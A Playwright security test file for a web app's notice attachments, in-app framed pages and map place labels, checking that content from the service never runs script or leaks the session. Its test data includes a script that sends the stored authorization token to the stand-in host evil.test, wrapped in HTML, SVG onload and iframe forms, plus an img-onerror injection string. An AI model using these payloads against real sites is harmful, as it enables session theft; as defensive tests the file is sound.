// Content from the service never runs as the app: attachments, framed pages and map labels
// carrying script run nothing, and the token goes to no other address.
import type { Page } from '@playwright/test'
import { test, expect } from './fixtures'

const HOME = '.page-host[data-route="pages/home/index"]'
const LIST = '.page-host[data-route="pages/home/notice/index"]'
const DETAIL = '.page-host[data-route="pages/home/notice/detail"]'
const ATTACHMENT = '/admin/sys-file/yft/notice-safety-rules.txt'
const STEAL = `window.__pwned = 1; try { fetch('http://evil.test/?t=' + encodeURIComponent(localStorage.getItem('yft:Authorization'))) } catch (e) {}`

/** Every request the page or its popups send outside the stand-in. */
function outsideRequests(page: Page, origin: string): string[] {
  const urls: string[] = []
  const watch = (p: Page) => p.on('request', (r) => !r.url().startsWith(origin) && !r.url().startsWith('blob:') && !r.url().startsWith('data:') && urls.push(r.url()))
  watch(page)
  page.context().on('page', watch)
  return urls
}

async function pwnedAnywhere(page: Page): Promise<boolean> {
  for (const p of page.context().pages()) {
    for (const f of p.frames()) if (await f.evaluate(() => (window as any).__pwned === 1).catch(() => false)) return true
  }
  return false
}

test.describe('attachments', () => {
  for (const [kind, type, body] of [
    ['HTML', 'text/html; charset=utf-8', `<!doctype html><script>${STEAL}</script>`],
    ['SVG', 'image/svg+xml', `<svg xmlns="http://www.w3.org/2000/svg" onload="${STEAL.replace(/"/g, '&quot;')}"><script>${STEAL}</script></svg>`],
  ] as const) {
    test(`an ${kind} attachment with script is downloaded, never opened as a page of the app`, async ({ app, page }) => {
      const outside = outsideRequests(page, app.origin)
      await app.signIn()
      await app.open()
      const session = () => page.evaluate(() => [localStorage.getItem('yft:Authorization'), localStorage.getItem('yft:userInfo')])
      const before = await session()
      // The notice list is handed over from the home tab's answer.
    await expect(page.locator(`${HOME} .van-notice-bar__content`)).not.toHaveText('暂无公告')
    await page.locator(`${HOME} .notice-more`).click()
      await page.locator(`${LIST} .card[data-id="504"]`).click()
      await app.fault({ path: ATTACHMENT, text: body, type })
      let popups = 0
      page.context().on('page', () => popups++)
      const [download] = await Promise.all([page.waitForEvent('download'), page.locator(`${DETAIL} .download`).click()])
      expect(download.suggestedFilename()).toMatch(/\.txt$/)
      await page.waitForTimeout(300)
      expect(popups).toBe(0)
      expect(await pwnedAnywhere(page)).toBe(false)
      expect(outside).toEqual([])
      expect(await session()).toEqual(before)
    })
  }

  test('a plain-text attachment still opens in the browser as text', async ({ app, page }) => {
    await app.signIn()
    await app.open()
    // The notice list is handed over from the home tab's answer.
    await expect(page.locator(`${HOME} .van-notice-bar__content`)).not.toHaveText('暂无公告')
    await page.locator(`${HOME} .notice-more`).click()
    await page.locator(`${LIST} .card[data-id="504"]`).click()
    const [doc] = await Promise.all([page.waitForEvent('popup'), page.locator(`${DETAIL} .download`).click()])
    await doc.waitForLoadState()
    expect(await doc.evaluate(() => document.contentType)).toBe('text/plain')
    await expect(doc.locator('body')).toContainText('道路运输安全管理制度')
  })
})

test.describe('in-app web page', () => {
  const route = (url: string) => `pages/webview/index?info=${encodeURIComponent(JSON.stringify({ url }))}`

  test("a framed page of the app's own origin cannot reach the app's storage or window", async ({ app, page }) => {
    const outside = outsideRequests(page, app.origin)
    await app.signIn()
    await app.fault({
      path: '/web/industry/hall',
      type: 'text/html; charset=utf-8',
      text: `<!doctype html><script>
        let own = 'readable'
        try { localStorage.getItem('x') } catch (e) { own = 'blocked' }
        let app = 'readable'
        try { parent.localStorage.getItem('yft:Authorization'); parent.__pwned = 1 } catch (e) { app = 'blocked' }
        ${STEAL}
        parent.postMessage({ type: 'setTitle', title: own + '/' + app }, '*')
      </script>`,
    })
    await app.open(route(app.origin + '/web/industry/hall'))
    await expect(page.locator('.navbar-title')).toHaveText('blocked/blocked')
    expect(await page.evaluate(() => (window as any).__pwned)).toBeUndefined()
    expect(outside).toEqual([])
  })
})

test.describe('map labels', () => {
  test.use({ permissions: ['geolocation'], geolocation: { latitude: 29.56, longitude: 106.55 } })

  test('a nearby place named with markup shows that text literally, in its tooltip and its row', async ({ app, page }) => {
    const name = `<img src=x onerror="window.__pwned=1">`
    await app.signIn()
    await app.fault({ path: '/maps/baidu/place/search', times: 5, body: { status: 0, message: 'ok', results: [{ uid: 'p1', name, location: { lat: 29.565, lng: 106.5572 }, address: '<b>民族路</b>' }] } })
    await app.open('pages/home/driving-surround/index')
    await page.locator('.tile[data-name="加油站"]').click()
    const detail = '.page-host[data-route="pages/home/driving-surround/map-detail/index"]'
    await expect(page.locator(`${detail} .row-name`)).toHaveText(name)
    await page.locator(`${detail} .nearby-marker`).first().hover({ force: true })
    await expect(page.locator('.map-text-tooltip')).toHaveText(name)
    expect(await page.locator(`${detail} img[src="x"]`).count()).toBe(0)
    expect(await page.evaluate(() => (window as any).__pwned)).toBeUndefined()
  })
})
